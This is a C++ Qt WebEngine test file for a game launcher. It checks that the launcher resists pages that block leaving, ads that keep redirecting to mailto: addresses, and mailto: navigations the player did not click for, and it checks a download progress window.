    click_widget(popup->findChild<QPushButton*>("vorn-foreign-strip-close"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return popup.isNull(); }, WAIT_MS));

    // Another site in the window stays there, named, whatever about: address it goes to.
    click(view, "to-foreign");
    ASSERT_TRUE(shows(foreign + "/page.html"));
    click(view, "to-blank");
    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 3; }, WAIT_MS)) << output.text();
    EXPECT_TRUE(shows(foreign + "/page.html"));
    click(view, "to-version");
    ASSERT_TRUE(QTest::qWaitFor([&] { return refusals() >= 4; }, WAIT_MS)) << output.text();
    EXPECT_TRUE(shows(foreign + "/page.html"));
    EXPECT_EQ(view->windowTitle().toStdString(), site_shown);
    EXPECT_TRUE(view->findChild<QWidget*>("vorn-foreign-strip")->isVisible());
    watch.stop();
    EXPECT_FALSE(plain_blank) << "an about: document with the launcher's plain title";
    EXPECT_EQ(desktop.received(), "");
}

// A foreign page that asks before it is left, once the player has clicked in it: "Back to the
// portal", F5, Ctrl+R and Alt+Left each act on the first press, with no dialog.
TEST_F(HostileTest, LeavingAForeignPageWorksAtTheFirstPress) {
    open("none");
    const std::string trap = foreign + "/page.html?leave-trap";
    const auto foreign_gets = [&] {
        int gets = 0;
        for (const auto& entry : site->log()) {
            gets += entry["port"] == "foreign" && entry["path"] == "/page.html?leave-trap" ? 1 : 0;
        }
        return gets;
    };
    // On the trap, clicked once, then with the pointer over the page for the keys.
    const auto trapped = [&] {
        ASSERT_TRUE(QTest::qWaitFor(
            [&] {
                return run_js(view->page(), "!!document.getElementById('stay')", QWebEngineScript::MainWorld).toBool();
            },
            WAIT_MS));
        click(view, "stay");
        QTest::qWait(300);
    };
    const auto key = [](const char* keys) { ASSERT_EQ(QProcess::execute("xdotool", {"key", keys}), 0); };
    auto* strip = view->findChild<QWidget*>("vorn-foreign-strip");
    ASSERT_NE(strip, nullptr);

    view->page()->setUrl(QUrl(QString::fromStdString(trap)));
    ASSERT_TRUE(shows(trap));
    trapped();
    click_widget(strip->findChild<QPushButton*>("vorn-foreign-strip-back"));
    EXPECT_TRUE(shows(home.toString().toStdString())) << output.text();

    // Alt+Left from the trap goes back to where the player was.
    view->page()->setUrl(QUrl(QString::fromStdString(trap)));
    ASSERT_TRUE(shows(trap));
    trapped();
    key("alt+Left");
    EXPECT_TRUE(shows(home.toString().toStdString())) << output.text();

    // F5 and Ctrl+R load the trap again.
    view->page()->triggerAction(QWebEnginePage::Forward);
    ASSERT_TRUE(shows(trap));
    for (const char* keys : {"F5", "ctrl+r"}) {
        SCOPED_TRACE(keys);
        trapped();
        const int gets = foreign_gets();
        key(keys);
        EXPECT_TRUE(QTest::qWaitFor([&] { return foreign_gets() > gets; }, WAIT_MS)) << output.text();
    }
    EXPECT_TRUE(QTest::qWaitFor([&] { return view->page()->url().toString().toStdString() == trap; }, WAIT_MS));
    for (QWidget* widget : QApplication::topLevelWidgets()) {
        EXPECT_FALSE(qobject_cast<QDialog*>(widget) && widget->isVisible()) << "a dialog showed";
    }
}

// An ad that, once clicked, keeps sending the window to a mail address: Play still hands the game
// address over at the first press, the page script ran once, and the mail program got nothing.
TEST_F(HostileTest, AnAdThatKeepsNavigatingCannotStopPlay) {
    open("ad-mail");
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            return run_js(view->page(), "!!document.getElementById('vorn-flash-launcher-button')",
                          QWebEngineScript::MainWorld)
                .toBool();
        },
        WAIT_MS));
    click(view, "ad");
    ASSERT_TRUE(QTest::qWaitFor([&] { return mail_refusals(output.text()) >= 2; }, WAIT_MS)) << output.text();
    click(view, "vorn-flash-launcher-button");
    ASSERT_TRUE(QTest::qWaitFor([&] { return desktop.received().find("vorn://") != std::string::npos; }, WAIT_MS))
        << output.text();
    EXPECT_EQ(desktop.received(), "vorn://t0k&en 42&baseUri=" + site->portal_url() + "\n");
    EXPECT_EQ(occurrences(output.text(), "[VORN] EVENT: window.events.loaded"), 1) << output.text();
}

// The download window as a player sees it halfway: the figures read as the console's do. Its
// picture goes to VORN_SCREENSHOT_DIR when that is set (scripts/screenshots).
TEST_F(DesktopWindowTest, TheDownloadWindowShowsItsFigures) {
    bool closed = false;
    DownloadWindow window([&] { closed = true; });
    window.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&window));
    EXPECT_EQ(window.windowTitle(), "Vornhald - Launcher");
    EXPECT_FALSE(window.windowIcon().isNull());
    QTest::qWait(600); // long enough for a speed
    window.show_progress(15u << 20, 300u << 20);
    const auto* bar = window.findChild<QProgressBar*>("vorn-download-bar");
    ASSERT_NE(bar, nullptr);
    EXPECT_EQ(bar->value() * 20, bar->maximum());
    EXPECT_EQ(window.findChild<QLabel*>("vorn-download-bytes")->text(), "15.0 MiB of 300.0 MiB");
    const QString speed = window.findChild<QLabel*>("vorn-download-speed")->text();
    EXPECT_TRUE(speed.contains("/s, ") && speed.endsWith(" left")) << speed.toStdString();
    if (const char* shots = std::getenv("VORN_SCREENSHOT_DIR")) {
        window.grab().save(QString::fromUtf8(shots) + "/download-window.png");
    }
    window.hand_over();
    EXPECT_FALSE(closed) << "the portal window's turn counted as the player's close";
}

// --- the mail rule's click --------------------------------------------------------------------

// A mail address leaves only for the player's click on a link to exactly it, less than a second
// before. Each row's link gives up its own navigation when clicked (its address turns into a
// fragment, so the page stays), and the page's script then goes to the row's mail address, as a
// page may after any click. The clicks are real, through the X server.
TEST_F(HostileTest, MailCountsOnlyAFreshClickOnItsOwnLink) {
    struct Row {
        const char* name;
        const char* link;      // the clicked link's address
        const char* navigated; // where the page's script goes after the click
        int after_ms;          // how long after the click
        bool handed_over;
    };
    // A click counts for one second: four seconds is far outside it, whatever the machine's load.
    const std::vector<Row> rows = {
        {"a fresh click on the link to the address", "mailto:fresh@vornhald.test", "mailto:fresh@vornhald.test", 100,
         true},
        {"a fresh click on another link", "#news", "mailto:other@vornhald.test", 100, false},
        {"a click four seconds old", "mailto:late@vornhald.test", "mailto:late@vornhald.test", 4000, false},
    };
    const std::string refused = "[VORN] Refused a mailto: address that the player did not ask for.\n";
    open("none");
    int row_number = 0;
    for (const Row& row : rows) {
        SCOPED_TRACE(row.name);
        const QString id = QString("rule-link-%1").arg(++row_number);
        run_js(view->page(),
               QString::fromStdString(
                   "(function (id, href, navigated, after) {"
                   "  document.querySelectorAll('.rule-link').forEach(function (old) { old.remove(); });"
                   "  var link = document.createElement('a');"
                   "  link.id = id; link.href = href; link.textContent = id;"
                   "  link.className = 'target rule-link'; link.style.top = '20px'; link.style.left = '600px';"
                   "  link.addEventListener('click', function () {"
                   "    link.href = '#clicked';"
                   "    setTimeout(function () { location.href = navigated; }, after);"
                   "  });"
                   "  document.body.appendChild(link);"
                   "  return 0;"
                   "}).apply(null, " +
                   nlohmann::json::array({id.toStdString(), row.link, row.navigated, row.after_ms}).dump() + ")"),
               QWebEngineScript::MainWorld);
        const int refusals_before = occurrences(output.text(), refused);
        desktop.forget_received();
        click(view, id);
        ASSERT_TRUE(QTest::qWaitFor(
            [&] { return !desktop.received().empty() || occurrences(output.text(), refused) > refusals_before; },
            WAIT_MS))
            << output.text();
        if (row.handed_over) {
            EXPECT_EQ(desktop.received(), std::string(row.navigated) + "\n");
            EXPECT_EQ(occurrences(output.text(), refused), refusals_before) << output.text();
        } else {
            EXPECT_EQ(desktop.received(), "");
            EXPECT_EQ(occurrences(output.text(), refused), refusals_before + 1) << output.text();
        }
    }
}

} // namespace
} // namespace vorn
